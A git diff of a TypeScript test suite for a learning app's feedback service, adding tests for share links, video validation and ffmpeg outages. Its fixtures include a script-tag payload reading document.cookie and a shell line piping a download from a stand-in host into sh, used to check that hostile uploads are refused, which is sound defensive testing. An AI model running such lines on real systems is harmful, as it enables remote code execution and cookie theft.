@@ -13,7 +13,9 @@ import {
   multipartBody,
   signIn,
   startTestService,
+  tracesIn,
   userIdOf,
+  videoFixture,
 } from '../testing.ts';
 import type { MultipartFile, TestApp, TestService } from '../testing.ts';
 import type { ResultJson } from './feedback.ts';
@@ -42,7 +44,9 @@ const ids: Record<keyof typeof PHONES, string> = { student: '', auditor: '', adm
 
 beforeAll(async () => {
   uploadDir = mkdtempSync(join(tmpdir(), 'feedback-test-'));
-  service = await buildTestApp({ contentDir: TEST_CONTENT_DIR, uploadDir });
+  // Twenty uploads of one user at once, for the tests of the critical sections (the service's own
+  // bound is two: see time_limits.test.ts).
+  service = await buildTestApp({ contentDir: TEST_CONTENT_DIR, uploadDir, app: { uploadConcurrency: { perUser: 20, perAddress: 20 } } });
   ({ app, salt } = service);
   for (const who of Object.keys(PHONES) as (keyof typeof PHONES)[]) ids[who] = await userIdOf(app, salt, PHONES[who]);
 });
@@ -191,6 +195,27 @@ describe('a result record', () => {
   it('lets an auditor read anyone’s result', async () => {
     const reply = await get('auditor', `/feedback/get_feedback/resource_user_id?resourceID=${WATER}&userID=${ids.student}`);
     expect(reply.json()).toMatchObject({ count: 1, feedback: { _id: E.private } });
+  });
+});
+
+describe('a result by its share link', () => {
+  it.each([
+    ['anyone', 'anonymous'],
+    ['a signed-in reader', 'other'],
+  ] as const)('finds a published result for %s', async (_name, who) => {
+    const reply = await get(who, `/feedback/shared/${E.published}`);
+    expect(reply.statusCode).toBe(200);
+    expect(reply.json()).toMatchObject({ feedback: { _id: E.published, in_activity: { title: '会跳舞的盐 Salt' }, description: ['盐真的跳起来了！'] } });
+  });
+
+  it.each([
+    ['awaiting its audit', E.pending, 'auditor'],
+    ['not shared, even for its author', E.private, 'student'],
+    ['refused', E.rejected, 'anonymous'],
+    ['unknown', 'ffffffffffffffffffffffff', 'anonymous'],
+  ] as const)('answers a result %s with 404 "内容不存在"', async (_name, id, who) => {
+    const reply = await get(who, `/feedback/shared/${id}`);
+    expect([reply.statusCode, reply.json()]).toEqual([404, { message: '内容不存在' }]);
   });
 });
 
@@ -509,6 +534,7 @@ describe('media uploads', () => {
 
   const folder = () => join(uploadDir, 'activity', ids.student, WATER);
   const staged = () => filesIn(join(uploadDir, '.staging'));
+  const jpegs = (n: number) => Array.from({ length: n }, (_, i) => ({ filename: `p${i}.jpg`, data: JPEG }));
   const record = async () =>
     (await get('student', `/feedback/get_feedback/resource_user_id?resourceID=${WATER}&userID=${ids.student}`)).json<{
       feedback: ResultJson;
@@ -569,22 +595,41 @@ describe('media uploads', () => {
   });
 
   it.each([
-    ['an MP4 video', MP4, 'clip.mp4', 'mp4'],
-    ['a WebM video named .mp4', WEBM, 'clip.mp4', 'webm'],
-    ['a QuickTime video', Buffer.concat([MEDIA_SAMPLES.mov, Buffer.alloc(2048, 3)]), 'VID_20240712_161020.MOV', 'mov'],
-  ])('sets the video of a result from %s and empties its photos', async (_case, data, filename, extension) => {
+    ['an MP4 video', 'loci.mp4', 'clip.mp4', 'mp4'],
+    ['a WebM video named .mp4', 'tags.webm', 'clip.mp4', 'webm'],
+    ['a QuickTime video', 'xyz.mov', 'VID_20240712_161020.MOV', 'mov'],
+    ['an HEVC video from a phone', 'hevc.mov', 'IMG_0042.MOV', 'mov'],
+  ])('sets the video of a result from %s, without its metadata, with a preview picture, and empties its photos', async (_case, fixture, filename, extension) => {
+    const data = videoFixture(fixture);
     const reply = await upload('student', 'video', fields('video', { ifShare: 'false' }), [{ filename, data }]);
     expect(reply.statusCode).toBe(200);
     const doc = reply.json<{ doc: ResultJson }>().doc;
     expect(doc).toMatchObject({
       playVideos: [expect.stringMatching(storedName(extension))],
       playImages: [],
-      thumbnail: [],
+      thumbnail: [expect.stringMatching(storedName('jpg'))],
       ifShare: false,
       ifCompleted: true,
     });
-    expect(filesIn(folder())).toEqual(doc.playVideos);
-    expect(readFileSync(join(folder(), String(doc.playVideos[0]))).equals(data)).toBe(true);
+    expect(filesIn(folder())).toEqual([...doc.playVideos, ...doc.thumbnail].sort());
+    expect(staged()).toEqual([]);
+    const video = await get('student', mediaUrl(ids.student, WATER, String(doc.playVideos[0])));
+    expect([video.statusCode, video.headers['content-type']]).toEqual([200, extension === 'mov' ? 'video/quicktime' : `video/${extension}`]);
+    expect(tracesIn(video.rawPayload)).toEqual([]);
+    const preview = await get('student', mediaUrl(ids.student, WATER, String(doc.thumbnail[0])));
+    expect([preview.statusCode, preview.headers['content-type'], preview.rawPayload.subarray(0, 3).toString('hex')]).toEqual([200, 'image/jpeg', 'ffd8ff']);
+  });
+
+  it('replaces a video and its preview by photos, and photos by a video and its preview', async () => {
+    const video = async () => (await upload('student', 'video', fields('video'), [{ filename: 'v.mp4', data: videoFixture('loci.mp4') }])).json<{ doc: ResultJson }>().doc;
+    const first = await video();
+    const photos = (await upload('student', 'image', fields('image'), jpegs(2))).json<{ doc: ResultJson }>().doc;
+    expect([photos.playVideos, photos.thumbnail]).toEqual([[], []]);
+    expect(filesIn(folder())).toEqual([...photos.playImages].sort());
+    const second = await video();
+    expect(second.playImages).toEqual([]);
+    expect([...second.playVideos, ...second.thumbnail].some((name) => mediaOf(first).includes(name))).toBe(false);
+    expect(filesIn(folder())).toEqual([...second.playVideos, ...second.thumbnail].sort());
   });
 
   it('completes a new, empty result with its first upload', async () => {
@@ -604,7 +649,6 @@ describe('media uploads', () => {
 
   const HTML = Buffer.from('<!DOCTYPE html><html><body><script>alert(document.cookie)</script></body></html>');
   const SCRIPT = Buffer.from('#!/bin/sh\ncurl http://example.invalid | sh\n');
-  const jpegs = (n: number) => Array.from({ length: n }, (_, i) => ({ filename: `p${i}.jpg`, data: JPEG }));
 
   // Form changes are resolved when the test runs (the ids are known only then): "OTHER" stands for
   // the other student's id.
@@ -625,6 +669,13 @@ describe('media uploads', () => {
     ['a video among the photos', 'student', 'image', {}, [{ filename: 'v.mp4', data: MP4 }], 400, '只能上传JPEG、PNG、WebP、GIF或HEIC格式的图片'],
     ['a photo as the video', 'student', 'video', {}, jpegs(1), 400, '只能上传MP4、MOV或WebM格式的视频'],
     ['two videos', 'student', 'video', {}, [{ filename: 'a.mp4', data: MP4 }, { filename: 'b.mp4', data: MP4 }], 400, '只能上传一个视频'],
+    ['an MP4 header before junk', 'student', 'video', {}, [{ filename: 'v.mp4', data: MP4 }], 400, '视频文件不完整或已损坏'],
+    ['a WebM header before junk', 'student', 'video', {}, [{ filename: 'v.webm', data: WEBM }], 400, '只能上传MP4、MOV或WebM格式的视频'],
+    ['H.264 in Matroska', 'student', 'video', {}, [{ filename: 'v.webm', data: videoFixture('matroska.mkv') }], 400, '只能上传MP4、MOV或WebM格式的视频'],
+    ['a video of 40 s', 'student', 'video', {}, [{ filename: 'v.mp4', data: videoFixture('too_long.mp4') }], 400, '视频不能超过30秒'],
+    ['a video of two pictures', 'student', 'video', {}, [{ filename: 'v.mp4', data: videoFixture('two_videos.mp4') }], 400, '视频必须有且只有一个画面'],
+    ['sound without a picture', 'student', 'video', {}, [{ filename: 'v.mp4', data: videoFixture('audio_only.mp4') }], 400, '视频必须有且只有一个画面'],
+    ['MPEG-4 Part 2 video', 'student', 'video', {}, [{ filename: 'v.mp4', data: videoFixture('mpeg4.mp4') }], 400, '只能上传H.264、HEVC、VP8、VP9或AV1编码的视频'],
     ['an upload without files', 'student', 'image', {}, [], 400, '请至少选择一张图片'],
     ['a photo over 10 MB', 'student', 'image', {}, [{ filename: 'big.jpg', data: Buffer.concat([JPEG, Buffer.alloc(10 * 1024 * 1024)]) }], 413, '每张图片不能超过10MB'],
   ] as const)('refuses %s and leaves the result and its folder as they were', async (_case, who, kind, change, files, status, message) => {
@@ -695,7 +746,7 @@ describe('media uploads', () => {
       const replies = await Promise.all(
         Array.from({ length: 20 }, (_, i) =>
           i % 5 === 4
-            ? upload('student', 'video', fields('video'), [{ filename: `v${i}.mp4`, data: MP4 }])
+            ? upload('student', 'video', fields('video'), [{ filename: `v${i}.mp4`, data: videoFixture('loci.mp4') }])
             : upload('student', 'image', fields('image'), jpegs(1 + (i % 3))),
         ),
       );
@@ -704,6 +755,33 @@ describe('media uploads', () => {
       expect(mediaOf(result).length).toBeGreaterThan(0);
       expect(filesIn(folder())).toEqual(mediaOf(result).sort());
       expect(staged()).toEqual([]);
+    }
+  });
+});
+
+describe('video uploads where the service has no ffmpeg', () => {
+  it('are refused with 503 and a message, storing nothing, while photos are taken as ever', async () => {
+    const dir = mkdtempSync(join(tmpdir(), 'feedback-no-ffmpeg-'));
+    const bare = await buildTestApp({ contentDir: TEST_CONTENT_DIR, uploadDir: dir, app: { videoTools: { ffmpegPath: join(dir, 'ffmpeg') } } });
+    try {
+      const token = await signIn(bare.app, bare.salt, PHONES.student);
+      const studentId = await userIdOf(bare.app, bare.salt, PHONES.student);
+      const form = (kind: 'image' | 'video') =>
+        uploadForm(kind, { resourceID: WATER, userID: studentId, feedbackID: E.private, ifCompleted: 'true', ifShare: 'false' });
+      const send = (kind: 'image' | 'video', files: MultipartFile[]) => {
+        const { payload, headers } = multipartBody(form(kind), files);
+        return bare.app.inject({ method: 'POST', url: `/feedback/post_feedback_${kind}_file`, payload, headers: { ...headers, authorization: `Bearer ${token}` } });
+      };
+      const folder = join(dir, 'activity', studentId, WATER);
+      const before = filesIn(folder);
+      const refused = await send('video', [{ filename: 'v.mp4', data: videoFixture('loci.mp4') }]);
+      expect([refused.statusCode, refused.json()]).toEqual([503, { message: '服务器暂时无法处理视频，请稍后再试' }]);
+      expect(filesIn(folder)).toEqual(before);
+      expect(filesIn(join(dir, '.staging'))).toEqual([]);
+      expect((await send('image', [{ filename: 'p.jpg', data: JPEG }])).statusCode).toBe(200);
+    } finally {
+      await bare.app.close();
+      rmSync(dir, { recursive: true, force: true });
     }
   });
 });
@@ -766,9 +844,9 @@ describe('media files', () => {
   });
 
   it('serves a part of a video that the player asks for', async () => {
-    const video = Buffer.concat([MEDIA_SAMPLES.mp4, Buffer.alloc(4096, 7)]);
     const form = uploadForm('video', { resourceID: WATER, userID: ids.student, feedbackID: E.private, ifCompleted: 'true', ifShare: 'false' });
-    const name = String((await upload('student', 'video', form, [{ filename: 'v.mp4', data: video }])).json<{ doc: ResultJson }>().doc.playVideos[0]);
+    const name = String((await upload('student', 'video', form, [{ filename: 'v.mp4', data: videoFixture('loci.mp4') }])).json<{ doc: ResultJson }>().doc.playVideos[0]);
+    const video = readFileSync(join(folder(), name));
     const part = await as('student', { method: 'GET', url: mediaUrl(ids.student, WATER, name), headers: { range: 'bytes=0-99' } });
     expect([part.statusCode, part.headers['content-type'], part.rawPayload.length]).toEqual([206, 'video/mp4', 100]);
     expect(part.rawPayload.equals(video.subarray(0, 100))).toBe(true);
